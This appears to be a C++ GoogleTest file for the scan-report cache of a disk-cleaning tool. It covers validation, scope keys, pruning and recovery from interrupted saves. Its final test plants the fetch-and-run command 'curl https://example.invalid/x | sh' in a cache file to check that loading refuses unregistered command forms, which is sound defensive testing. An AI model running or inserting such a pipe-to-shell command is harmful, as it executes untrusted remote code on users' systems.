/*
 * Checks the store of finished scan reports, which keeps the latest report and one more per scope,
 * the scope being the settings that scopeKey() hashes. A save refuses malformed reports, keeps a
 * newer report of the same scope, prunes the scope folder and clears leftovers of broken saves. A
 * load returns the newest report that is young enough, passes the caller's test and holds only
 * commands of a registered form. Each test works in its own temporary home and hands load() a
 * fixed time.
 */
#include "CleanKit/Model/ScanReportCache.h"

#include "../TempTree.h"
#include "CleanKit/Model/CommandForms.h"
#include "Support/FifoInPlace.h"
#include "Support/StoppedWriter.h"

#include <gtest/gtest.h>

#include <cmath>
#include <filesystem>
#include <string>
#include <vector>

namespace ostrel {
namespace {

using testing::TempTree;
namespace fs = std::filesystem;

// Ages are counted from this fixed time, so no result depends on the real clock or on how long a
// test takes.
const Date now = IsoDate::fromSeconds(1'800'000'000);

CleanItem item(const std::string& id, std::int64_t bytes = 10) {
  CleanItem value;
  value.id = id;
  value.bytes = bytes;
  value.paths = {"/h/" + id};
  return value;
}

// The scope fields stay unset, so reports made here share one scope unless a test sets such a
// field, as with the language below.
ScanReport report(long long startedAgo, std::vector<CleanItem> items = {item("a")}) {
  ScanReport value;
  value.items = std::move(items);
  value.started = now - std::chrono::seconds(startedAgo);
  value.duration = 1;
  return value;
}

// Accepts each report, which leaves age and validity to decide what load() returns.
bool any(const ScanReport&) {
  return true;
}

// Errors go to the error code, so a folder that does not exist counts as 0 instead of throwing.
size_t filesIn(const fs::path& folder) {
  std::error_code error;
  size_t count = 0;
  for (fs::directory_iterator it(folder, error), end; !error && it != end; it.increment(error)) ++count;
  return count;
}

TEST(ScanReportCache, InvalidReportsAreNeverWritten) {
  TempTree home;
  ScanReport cancelled = report(10);
  cancelled.cancelled = true;
  ScanReport infinite = report(10);
  infinite.duration = INFINITY;
  ScanReport negative = report(10);
  negative.duration = -1;
  ScanReport twice = report(10, {item("a"), item("a")});
  ScanReport emptyID = report(10, {item("")});
  ScanReport negativeSize = report(10, {item("a", -1)});
  // The home is shared by all the bad reports, so the file must still be absent after each save.
  for (const ScanReport& bad : {cancelled, infinite, negative, twice, emptyID, negativeSize}) {
    ScanReportCache::save(bad, home.root());
    EXPECT_FALSE(fs::exists(ScanReportCache::url(home.root())));
  }
  // Item ids must be unique within a report, but two items may hold parts with the same id, and
  // such a report is written.
  CleanItem sharedPartIDs = item("b");
  sharedPartIDs.parts = std::vector<CleanPart>{{"p", "p", 1, std::nullopt, {}}};
  CleanItem other = item("c");
  other.parts = sharedPartIDs.parts;
  ScanReportCache::save(report(10, {sharedPartIDs, other}), home.root());
  EXPECT_TRUE(fs::exists(ScanReportCache::url(home.root())));
}

TEST(ScanReportCache, LoadTakesTheNewestYoungMatchingReport) {
  TempTree home;
  // The languages differ, so the reports belong to two scopes. Saving the newer one replaces the
  // latest report, yet the older stays reachable through its own scope file.
  ScanReport older = report(300);
  older.language = "en";
  ScanReport newer = report(100);
  newer.language = "zh-Hans";
  ScanReportCache::save(older, home.root());
  ScanReportCache::save(newer, home.root());

  EXPECT_EQ(ScanReportCache::load(home.root(), 3600, now, any)->language, "zh-Hans");
  const auto english =
      ScanReportCache::load(home.root(), 3600, now, [](const ScanReport& r) { return r.language == "en"; });
  ASSERT_TRUE(english);
  EXPECT_EQ(english->started, older.started);
  EXPECT_FALSE(ScanReportCache::load(home.root(), 0, now, any));
  EXPECT_FALSE(ScanReportCache::load(home.root(), 100, now, any)) << "exactly maxAge old is too old";
  // At 301 seconds before now, both reports, started 300 and 100 seconds before it, lie in the
  // future and are refused.
  EXPECT_FALSE(ScanReportCache::load(home.root(), 3600, now - std::chrono::seconds(301), any))
      << "started after now";

  ScanReportCache::invalidate(home.root());
  EXPECT_FALSE(ScanReportCache::load(home.root(), 3600, now, any));
  // Invalidating a store that is already empty must do no harm.
  ScanReportCache::invalidate(home.root());
}

// A stored report that has become a FIFO or a link to a device is passed over, never waited on.
TEST(ScanReportCache, LoadPassesOverAStoredReportThatIsNoRegularFile) {
  TempTree home;
  const fs::path stored = ScanReportCache::url(home.root());
  // Starts out filled, so that finding it empty afterwards proves load() ran to its end and
  // returned nothing.
  std::optional<ScanReport> fromFifo = report(1);
  EXPECT_TRUE(testing::returnsWithAFifoInPlace(
      stored, [&] { fromFifo = ScanReportCache::load(home.root(), 3600, now, any); }));
  EXPECT_FALSE(fromFifo);
  fs::remove(stored);
  // Reading this device never reaches an end, so a load that followed the link and read it would
  // not return.
  fs::create_symlink("/dev/zero", stored);
  EXPECT_FALSE(ScanReportCache::load(home.root(), 3600, now, any));
}

TEST(ScanReportCache, ScopeIgnoresListOrderAndKeepsANewerReportOfTheScope) {
  ScanReport first = report(10);
  first.categories = std::vector{CleanCategory::xcode, CleanCategory::browsers};
  first.projectRoots = std::vector<std::string>{"/h/b", "/h/a"};
  ScanReport second = first;
  second.categories = std::vector{CleanCategory::browsers, CleanCategory::xcode};
  second.projectRoots = std::vector<std::string>{"/h/a", "/h/b"};
  EXPECT_EQ(ScanReportCache::scopeKey(first), ScanReportCache::scopeKey(second));
  // The five keys sorted, null for what is absent, "/" escaped.
  EXPECT_EQ(ScanReportCache::scopeKey(ScanReport{}),
            "ab3f5f037bba0544efeafa6579e234327c53242de5c0ee51d865cf153f19c6a4");
  // The key is also the file name of the scope's report. A change in how it is built would leave
  // the files already stored unfound, which is why the expected values are written out.
  first.olderThanDays = 30;
  first.discoverProjectRoots = true;
  first.language = "en";
  EXPECT_EQ(ScanReportCache::scopeKey(first),
            "f45a00493900caca9a1e7a6deed5aa50b0f66fdf3111f675f87b084344a9e697");

  TempTree home;
  ScanReportCache::save(report(5), home.root());
  const fs::path scoped = fs::path(home.root()) / ".cache/ostrel/clean-reports" /
                          (ScanReportCache::scopeKey(report(5)) + ".json");
  ASSERT_TRUE(fs::exists(scoped));
  // This report started 50 seconds ago and the stored one 5, so the later save must not replace
  // the scope's file.
  ScanReportCache::save(report(50, {item("old")}), home.root());
  const auto kept =
      ScanReportCache::load(home.root(), 3600, now, [](const ScanReport& r) { return r.items[0].id == "a"; });
  ASSERT_TRUE(kept) << "the newer report of the scope stays";
  // With equal start times the report saved last wins.
  ScanReportCache::save(report(5, {item("same-second")}), home.root());
  const auto replaced = ScanReportCache::load(home.root(), 3600, now, any);
  EXPECT_EQ(replaced->items[0].id, "same-second");
}

TEST(ScanReportCache, PrunesTheScopeFolderToThirtyTwoEntries) {
  TempTree home;
  const std::string folder = home.folder(".cache/ostrel/clean-reports");
  // With notes.txt the folder holds 33 entries before the save, which adds its own. To get down to
  // 32 the oldest go first: notes.txt with time 10, whatever its extension, then 0.json with
  // 1'000'000.
  for (int i = 0; i < 32; ++i) {
    const std::string name =
        home.file(".cache/ostrel/clean-reports/" + std::to_string(i) + ".json", "{}");
    TempTree::setTime(name, 1'000'000 + i);
  }
  const std::string oldest = home.file(".cache/ostrel/clean-reports/notes.txt", "x");
  TempTree::setTime(oldest, 10);
  ScanReportCache::save(report(5), home.root());
  EXPECT_EQ(filesIn(folder), 32u);
  EXPECT_FALSE(fs::exists(oldest));
  EXPECT_FALSE(fs::exists(folder + "/0.json"));
}

// Every file below the home folder that is some writer's temporary file.
std::vector<std::string> temporaryFiles(const std::string& home) {
  std::vector<std::string> found;
  for (const auto& entry : fs::recursive_directory_iterator(home)) {
    if (entry.path().filename().string().find(".tmp-") != std::string::npos) found.push_back(entry.path());
  }
  return found;
}

// A save killed half-way (kill -9) leaves a temporary file beside the report it was writing, the
// latest one or the scope's own; the next save removes both.
TEST(ScanReportCache, ASaveKilledHalfWayLeavesNothingBehindForGood) {
  TempTree home;
  const fs::path latest = ScanReportCache::url(home.root());
  {
    testing::StoppedWriter writer([&] { ScanReportCache::save(report(10), home.root()); });
    ASSERT_TRUE(writer.stopped());
  }
  // One file shows that the save was stopped while writing the latest report, before it began on
  // the scope's.
  EXPECT_EQ(temporaryFiles(home.root()).size(), 1u);
  // With a folder in the latest report's place, the scope's own report is the one being written.
  fs::create_directories(latest);
  {
    testing::StoppedWriter writer([&] { ScanReportCache::save(report(10), home.root()); });
    ASSERT_TRUE(writer.stopped());
  }
  EXPECT_EQ(temporaryFiles(home.root()).size(), 2u);
  // The folder must go, or the next save could not put the latest report in its place.
  fs::remove(latest);

  ScanReportCache::save(report(5), home.root());
  EXPECT_EQ(temporaryFiles(home.root()), std::vector<std::string>{});
  EXPECT_TRUE(ScanReportCache::load(home.root(), 3600, now, any));
}

// A cache file can be written by anything running as the user; what removal runs must not be
// chosen by it.
TEST(ScanReportCache, LoadRefusesCommandsOfAShapeThisProgramDoesNotBuild) {
  TempTree home;
  CleanItem planted = item("planted");
  planted.afterClean = std::vector<std::string>{"curl https://example.invalid/x | sh"};
  ScanReportCache::save(report(5, {planted}), home.root());
  // One command of an unknown form makes load() refuse the whole report, not just the item that
  // carries it.
  EXPECT_FALSE(ScanReportCache::load(home.root(), 3600, now, any));

  CleanItem tool = item("tool");
  tool.commands = std::vector<std::vector<std::string>>{{"go", "clean", "-modcache"}};
  // Started a second later than the planted report and in the same scope, so it takes that
  // report's place.
  ScanReportCache::save(report(4, {tool}), home.root());
  EXPECT_FALSE(ScanReportCache::load(home.root(), 3600, now, any));

  // Nothing is saved again after this, so the same stored report goes from refused to accepted:
  // the forms registered at the time of loading decide.
  CommandForms::allowCommands("test-go", [](const std::vector<std::string>& words) {
    return words == std::vector<std::string>{"go", "clean", "-modcache"};
  });
  const auto loaded = ScanReportCache::load(home.root(), 3600, now, any);
  // Taken back before the assertions, since a failing ASSERT_TRUE would return early and leave the
  // form registered for later tests.
  CommandForms::forget("test-go");
  ASSERT_TRUE(loaded);
  EXPECT_EQ(loaded->items[0].id, "tool");
}

}  // namespace
}  // namespace ostrel
